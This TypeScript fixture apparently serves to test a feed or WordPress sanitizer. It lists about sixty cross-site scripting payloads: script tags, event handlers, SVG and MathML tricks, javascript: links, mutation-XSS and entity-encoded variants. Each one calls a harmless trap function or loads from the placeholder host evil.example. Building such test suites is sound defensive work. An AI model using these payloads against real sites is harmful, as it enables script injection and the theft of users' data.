// Hostile fragments for the feeds: each would call the page's trap
// `__trap()` (or load from the unknown host evil.example) if any part of it
// ran. Grouped by the kind of attack.

export interface Payload {
  /**
   * Names the trick an entry relies on, not the result expected of it. Each title occurs once in
   * the list; keep it that way, so that a name always points to a single entry.
   */
  title: string;
  /**
   * The markup exactly as it is to reach a parser. Unclosed tags, odd nesting and missing quotes
   * are the point of many entries, so tidying or reformatting one can remove what it tries. Mind
   * the two levels of escaping: \t in the source is a real tab in the string, which URL parsing
   * drops, so the split word becomes javascript again, whereas &#106; stays as typed until an HTML
   * parser turns it into the letter j.
   */
  payload: string;
}

/**
 * Serves the entries that fetch something instead of calling the trap: an image, a stylesheet or a
 * poster runs no script, so only a request to this host would give it away. Entries that use it
 * need backticks, as a quoted string would keep the placeholder as plain text. The .example ending
 * is reserved by standard, so no real site stands behind the name.
 */
const EVIL = 'https://evil.example';

/**
 * Several entries work only after a step of processing. Removing the inner script tags once from
 * the split entry joins its outer halves into a whole script element. The double-encoded handler
 * is still text after one decoding and becomes a tag after the second. The noscript entries depend
 * on the parser: with scripting on, the content is raw text up to the first closing tag, even one
 * inside a quoted title; with scripting off, it is parsed as elements. The clobbering entry calls
 * nothing and only reuses the trap's name as name and id.
 */
export const XSS_PAYLOADS: Payload[] = [
  // Script elements
  { title: 'plain script', payload: '<script>__trap()</script>' },
  { title: 'script with source', payload: `<script src="${EVIL}/x.js"></script>` },
  { title: 'script in upper case', payload: '<SCRIPT>__trap()</SCRIPT>' },
  { title: 'script split by a null attribute', payload: '<scr<script>ipt>__trap()</scr</script>ipt>' },
  { title: 'script in a template', payload: '<template><script>__trap()</script></template>' },
  { title: 'noscript breakout', payload: '<noscript><p title="</noscript><img src=x onerror=__trap()>">' },
  // Event handlers
  { title: 'img onerror', payload: '<img src=x onerror="__trap()">' },
  { title: 'img onerror without quotes', payload: '<img src=x onerror=__trap()>' },
  { title: 'body onload', payload: '<body onload="__trap()">' },
  { title: 'svg onload', payload: '<svg onload="__trap()"></svg>' },
  { title: 'details ontoggle', payload: '<details open ontoggle="__trap()"><summary>x</summary></details>' },
  { title: 'autofocus onfocus', payload: '<div tabindex=1 autofocus onfocus="__trap()">x</div>' },
  { title: 'input onfocus', payload: '<input autofocus onfocus="__trap()">' },
  { title: 'video source onerror', payload: '<video><source onerror="__trap()"></video>' },
  { title: 'audio onerror', payload: '<audio src=x onerror="__trap()"></audio>' },
  { title: 'marquee onstart', payload: '<marquee onstart="__trap()">x</marquee>' },
  { title: 'mouseover on a link', payload: '<a href="#" onmouseover="__trap()">x</a>' },
  { title: 'handler with tab and slash', payload: '<img/src=x\tonerror=__trap()>' },
  // SVG and MathML
  { title: 'svg script', payload: '<svg><script>__trap()</script></svg>' },
  { title: 'svg animate to javascript', payload: '<svg><a><animate attributeName="href" values="javascript:__trap()"/><text y="20">x</text></a></svg>' },
  { title: 'svg set onbegin', payload: '<svg><set onbegin="__trap()" attributeName="x" to="1"/></svg>' },
  { title: 'svg foreignObject', payload: '<svg><foreignObject><img src=x onerror=__trap()></foreignObject></svg>' },
  { title: 'svg use with data', payload: '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'x\' onerror=\'__trap()\'/></svg>#x"/></svg>' },
  { title: 'svg image from outside', payload: `<svg><image href="${EVIL}/i.png"/></svg>` },
  { title: 'mathml annotation', payload: '<math><mtext><table><mglyph><style><img src=x onerror=__trap()>' },
  { title: 'mathml xlink', payload: '<math><maction actiontype="statusline" xlink:href="javascript:__trap()">x</maction></math>' },
  // Addresses
  { title: 'javascript link', payload: '<a href="javascript:__trap()">x</a>' },
  { title: 'javascript link with entities', payload: '<a href="&#106;avascript:__trap()">x</a>' },
  { title: 'javascript link with tab', payload: '<a href="jav\tascript:__trap()">x</a>' },
  { title: 'javascript link in capitals', payload: '<a href="JAVASCRIPT:__trap()">x</a>' },
  { title: 'data text/html link', payload: '<a href="data:text/html,<script>__trap()</script>">x</a>' },
  { title: 'iframe with javascript', payload: '<iframe src="javascript:__trap()"></iframe>' },
  { title: 'iframe srcdoc', payload: '<iframe srcdoc="<script>parent.__trap()</script>"></iframe>' },
  { title: 'object data', payload: '<object data="javascript:__trap()"></object>' },
  { title: 'embed', payload: `<embed src="${EVIL}/x.swf">` },
  { title: 'form action', payload: '<form action="javascript:__trap()"><button>x</button></form>' },
  { title: 'button formaction', payload: '<button formaction="javascript:__trap()">x</button>' },
  { title: 'meta refresh', payload: '<meta http-equiv="refresh" content="0;url=javascript:__trap()">' },
  { title: 'base href', payload: `<base href="${EVIL}/">` },
  // Styles that load or run
  { title: 'style import', payload: `<style>@import url(${EVIL}/s.css);</style>` },
  { title: 'style attribute background', payload: `<div style="background:url(${EVIL}/b.png)">x</div>` },
  { title: 'link stylesheet', payload: `<link rel="stylesheet" href="${EVIL}/s.css">` },
  { title: 'image from outside', payload: `<img src="${EVIL}/pixel.png">` },
  { title: 'srcset from outside', payload: `<img srcset="${EVIL}/a.png 1x">` },
  { title: 'video poster from outside', payload: `<video poster="${EVIL}/p.png"></video>` },
  // Mutation XSS and parser tricks
  { title: 'noscript mutation', payload: '<noscript><img src=x onerror=__trap()></noscript>' },
  { title: 'svg style mutation', payload: '<svg></p><style><a id="</style><img src=1 onerror=__trap()>">' },
  { title: 'math style mutation', payload: '<math><mi><table><mi><style><img src=x onerror=__trap()></style>' },
  { title: 'textarea breakout', payload: '<textarea></textarea><img src=x onerror=__trap()>' },
  { title: 'title breakout', payload: '<title><img src=x onerror=__trap()></title>' },
  { title: 'comment breakout', payload: '<!--><img src=x onerror=__trap()>-->' },
  { title: 'CDATA in html', payload: '<![CDATA[><img src=x onerror=__trap()>]]>' },
  { title: 'dom clobbering of the trap', payload: '<img name="__trap"><form id="__trap"></form>' },
  // Entity-encoded variants (as WordPress may deliver them)
  { title: 'encoded script', payload: '&lt;script&gt;__trap()&lt;/script&gt;' },
  { title: 'double-encoded handler', payload: '&amp;lt;img src=x onerror=__trap()&amp;gt;' },
  { title: 'numeric entity handler', payload: '<img src=x onerror="&#95;&#95;trap()">' },
  { title: 'hex entity javascript', payload: '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;__trap()">x</a>' },
];
